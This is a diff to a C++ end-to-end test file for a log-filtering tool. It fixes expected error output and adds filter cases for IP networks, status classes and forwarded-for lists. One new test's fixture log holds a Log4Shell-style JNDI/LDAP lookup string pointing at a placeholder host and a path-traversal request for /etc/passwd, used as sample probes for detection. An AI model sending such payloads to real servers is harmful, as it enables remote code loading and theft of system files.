@@ -8,6 +8,7 @@
 #include <vector>
 
 #include "e2e_util.hpp"
+#include "reference_csv.hpp"
 
 namespace {
 
@@ -111,7 +112,7 @@ const RunCase run_cases[] = {
      {"-f", "--status=404", "-v", "-f", "--ip=10.0.0.1"},
      true,
      "DEBUG: IP-Adressfilter hinzugefügt: 10.0.0.1\n",
-     2,
+     1,
      0},
     // Each message once, although the option scan visits the arguments again.
     {"warnings",
@@ -119,23 +120,22 @@ const RunCase run_cases[] = {
      false,
      "WARNING: Unbekannter Filtertyp: agent\n"
      "WARNING: Ungültiges Filter-Format, kein '=' gefunden: --url\n"
-     "ERROR: Ungültiger Wert im Statuscode-Filter: abcWARNING: Invalid status code: abc (must be 100-599)\n"
+     "ERROR: Ungültiger Wert im Statuscode-Filter: abc\nWARNING: Invalid status code: abc (must be 100-599)\n"
      "WARNING: Invalid status code: 99 (must be 100-599)\n",
      5,
      4},
-    // The ERROR text has no line break, so the loading continues its line. The number
-    // before the junk is still applied, yet not as given.
+    // The number before the junk is still applied, yet not as given.
     {"status value with text after it",
      {"-f", "--status=404x"},
      false,
-     "ERROR: Ungültiger Wert im Statuscode-Filter: 404x",
+     "ERROR: Ungültiger Wert im Statuscode-Filter: 404x\n",
      2,
      1},
     // Each kind of refusal alone fails the run; the messages stay as they were.
     {"letter O in a status",
      {"-f", "--status=4O4"},
      false,
-     "ERROR: Ungültiger Wert im Statuscode-Filter: 4O4WARNING: Invalid status code: 4O4 (must be 100-599)\n",
+     "ERROR: Ungültiger Wert im Statuscode-Filter: 4O4\nWARNING: Invalid status code: 4O4 (must be 100-599)\n",
      5,
      1},
     {"status out of range",
@@ -160,7 +160,7 @@ const RunCase run_cases[] = {
      {"-f", "--ip=" + hundred_and_one("10.0.0.1")},
      false,
      "WARNING: MAX_FILTERS überschritten, ignoriere: 10.0.0.1\n",
-     2,
+     1,
      1},
     {"argument without '='",
      {"-f", "--ip"},
@@ -169,6 +169,27 @@ const RunCase run_cases[] = {
      5,
      1},
     {"unknown filter type", {"-f", "--foo=bar"}, false, "WARNING: Unbekannter Filtertyp: foo\n", 5, 1},
+    {"status class", {"-f", "--status=4xx"}, false, "", 2, 0},
+    {"status class excluded, upper case", {"-f", "--status=!4XX,3xx"}, false, "", 1, 0},
+    {"status class DEBUG line", {"-v", "-f", "--status=!4XX"}, true, "DEBUG: Filter hinzugefügt: !4XX\n", 3, 0},
+    {"the status ERROR ends its line before the next",
+     {"-v", "-f", "--status=404 ", "--ip=10."},
+     true,
+     "ERROR: Ungültiger Wert im Statuscode-Filter: 404 \n"
+     "DEBUG: Filter hinzugefügt: 404\n"
+     "DEBUG: IP-Adressfilter hinzugefügt: 10.\n",
+     2,
+     1},
+    {"an excluded address keeps its neighbours", {"-f", "--ip=!10.0.0.1"}, false, "", 4, 0},
+    {"an address network", {"-f", "--ip=10.0.0.0/24"}, false, "", 3, 0},
+    {"an excluded IPv4 network", {"-f", "--ip=!192.168.0.0/16,!10.0.0.8/29"}, false, "", 2, 0},
+    {"part of an address stays containment", {"-f", "--ip=10.0.0.1"}, false, "", 1, 0},
+    {"impossible network refused",
+     {"-f", "--ip=10.0.0.0/33,10.0.0.0/8"},
+     false,
+     "WARNING: Ungültiges Netz im IP-Filter: 10.0.0.0/33\n",
+     3,
+     1},
     // Every line was logged at 13:55:36 UTC.
     {"time minute", {"-f", "--time=2024-10-10T13:55"}, false, "", 5, 0},
     {"time in a zone, with a status", {"-f", "--time=..2024-10-10T15:55:37+02:00", "--status=200"}, false, "", 2, 0},
@@ -213,7 +234,7 @@ TEST(FilterEndToEnd, RefusedValueStillExportsAndFailsTheRun)
     e2e::RunResult result = e2e::expect_same_as_reference({"access.log", "-f", "--status=4O4", "-e", "out"}, setup);
     EXPECT_EQ(result.status, 1);
     const std::string start = BANNER +
-                              "ERROR: Ungültiger Wert im Statuscode-Filter: 4O4"
+                              "ERROR: Ungültiger Wert im Statuscode-Filter: 4O4\n"
                               "WARNING: Invalid status code: 4O4 (must be 100-599)\n"
                               "INFO: Lade Datei: access.log\n";
     EXPECT_EQ(result.out.substr(0, start.size()), start);
@@ -258,6 +279,72 @@ TEST(FilterEndToEnd, ExportsOneHourOfALogWrittenInThreeZones)
     for (size_t start = csv.find('\n') + 1; start < csv.size(); start = csv.find('\n', start) + 1)
         datetimes += csv.substr(start, csv.find(',', start) - start) + "\n";
     EXPECT_EQ(datetimes, expected) << csv;
+}
+
+// Probes logged percent-encoded are found by what they decode to, and exported as they
+// were logged.
+TEST(FilterEndToEnd, FindsEncodedProbesAndExportsThemAsLogged)
+{
+    const std::string probe = "/?x=%24%7bjndi:ldap://198.51.100.9/a";
+    const std::string traversal = "/cgi-bin/%2E%2E/%2e%2e/etc/passwd";
+    e2e::TempDir dir;
+    dir.write("access.log", e2e::log_line("203.0.113.5", "GET " + probe + " HTTP/1.1", 400) +
+                                e2e::log_line("203.0.113.6", "GET /?x=${jndi:dns://a} HTTP/1.1", 400) +
+                                e2e::log_line("203.0.113.7", "GET /?x=%2524%257bjndi HTTP/1.1", 404) +
+                                e2e::log_line("203.0.113.8", "GET " + traversal + " HTTP/1.1", 404) +
+                                e2e::log_line("203.0.113.9", "GET /index.html HTTP/1.1", 200));
+    e2e::RunSetup setup;
+    setup.cwd = dir.path();
+    const struct {
+        std::vector<std::string> filter;
+        std::vector<std::string> urls;
+    } cases[] = {
+        {{"--url=${jndi"}, {probe, "/?x=${jndi:dns://a}"}},
+        {{"--url=../"}, {traversal}},
+        {{"--url=!${jndi", "--status=4xx"}, {"/?x=%2524%257bjndi", traversal}},
+    };
+    for (const auto& c : cases) {
+        std::vector<std::string> args = {"access.log", "-f"};
+        args.insert(args.end(), c.filter.begin(), c.filter.end());
+        args.insert(args.end(), {"-e", "out"});
+        e2e::RunResult result = e2e::expect_same_as_reference(args, setup);
+        EXPECT_EQ(result.status, 0) << result.out;
+        std::vector<std::vector<std::string>> records;
+        ASSERT_TRUE(read_csv(e2e::read_file(dir.file("out.csv")), records));
+        std::vector<std::string> urls;
+        for (size_t i = 1; i < records.size(); i++)
+            urls.push_back(records[i].at(5));
+        EXPECT_EQ(urls, c.urls) << c.filter[0];
+    }
+}
+
+// nginx's main format: the forwarded-for list after the agent. An address value matches
+// any address of the list.
+TEST(FilterEndToEnd, ForwardedAddressesOfTheList)
+{
+    auto main_line = [](const std::string& forwarded) {
+        std::string line = e2e::log_line("192.0.2.1");
+        return line.substr(0, line.size() - 1) + " \"" + forwarded + "\"\n";
+    };
+    e2e::TempDir dir;
+    std::string log = dir.write("access.log", main_line("203.0.113.5, 10.0.0.1") + main_line("10.0.0.12") +
+                                                  main_line("198.51.100.7") + main_line("-") +
+                                                  main_line("2001:db8::5,198.51.100.70"));
+    const struct {
+        std::string filter;
+        int passing;
+    } cases[] = {
+        {"--forwarded=10.0.0.1", 1},      {"--forwarded=!198.51.100.7", 4}, {"--forwarded=10.0.0.0/8", 2},
+        {"--forwarded=2001:db8::/32", 1}, {"--forwarded=198.51.100.7", 1},  {"--forwarded=198.51.100.", 2},
+    };
+    for (const auto& c : cases) {
+        e2e::RunResult result = e2e::expect_same_as_reference({log, "-f", c.filter});
+        EXPECT_EQ(result.status, 0) << c.filter;
+        EXPECT_NE(result.out.find("Geladen: 5 Einträge, " + std::to_string(c.passing) + " entsprechen"),
+                  std::string::npos)
+            << c.filter << "\n"
+            << result.out;
+    }
 }
 
 // The loader's lines for a directory holding "." , ".." and one log, in the order the
